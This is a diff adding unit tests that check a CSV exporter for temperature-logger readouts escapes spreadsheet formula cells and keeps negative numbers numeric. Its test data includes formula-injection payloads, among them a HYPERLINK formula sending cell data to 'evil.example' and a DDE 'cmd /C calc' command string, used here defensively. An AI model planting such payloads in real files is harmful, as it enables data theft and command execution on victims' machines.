@@ -83,6 +83,38 @@ describe('CSV of a readout', () => {
   });
 });
 
+describe('CSV cells a spreadsheet would run', () => {
+  // Spreadsheet programs run a cell that opens with = + - @ (or a tab or CR before one) as a formula.
+  const formula = '=HYPERLINK("http://evil.example/?x="&A1,"open")';
+  it.each([
+    ['an order number', { ...READOUT }, formula, 'Order number', `'${formula}`],
+    ['a tag name', { ...READOUT, name: '@SUM(1+1)' }, undefined, 'Tag number', "'@SUM(1+1)"],
+    ['a starter uid', { ...READOUT, set_uid: "-2+3+cmd|' /C calc'!A0" }, undefined, 'Starter uid', "'-2+3+cmd|' /C calc'!A0"],
+    ['a leading plus', { ...READOUT }, '+1+1', 'Order number', "'+1+1"],
+    ['a leading tab', { ...READOUT }, '\t=1+1', 'Order number', "'\t=1+1"],
+    ['a leading carriage return', { ...READOUT }, '\r=1+1', 'Order number', "'\r=1+1"],
+    ['plain text', { ...READOUT }, 'PO-7', 'Order number', 'PO-7'],
+  ] as [string, ReadoutRecord, string | undefined, string, string][])('%s is kept as text', (_, readout, orderNo, label, cell) => {
+    const { rows } = parse('English', readout, orderNo);
+    expect(rows.find((r) => r[0] === label)).toEqual([label, cell]);
+  });
+
+  it('keeps negative temperatures and limits as numbers', () => {
+    const frozen = { ...READOUT, templist: ',-18.5,-20.0,-15.0', tempcount: 3, limitFrom: -25, limitTo: -15 };
+    const p = createMemoryPlatform();
+    p.store.set(KEY_CHOOSE_LANG, 'English');
+    installPlatform(p);
+    zt_set_lang();
+    const text = new TextDecoder().decode(readoutCsvBytes({ readout: frozen, orderNo: '-7' }));
+    const rows = Papa.parse<unknown[]>(text, { dynamicTyping: true }).data;
+    const at = (label: string) => rows.find((r) => r[0] === label)?.[1];
+    expect([at('Lower limit (°C)'), at('Upper limit (°C)'), at('Minimum (°C)'), at('Order number')]).toEqual([-25, -15, -20, -7]);
+    const records = rows.slice(rows.findIndex((r) => r[0] === 'Time') + 1).slice(0, 3).map((r) => r[1]);
+    expect(records).toEqual([-18.5, -20, -15]);
+    expect(rows.find((r) => r[0] === 'upper')?.slice(3)).toEqual([5, -15]);
+  });
+});
+
 describe('report file name', () => {
   it.each([
     [READOUT, 'csv', 'rq20240001_2026-12-21_08-00-07.csv'],
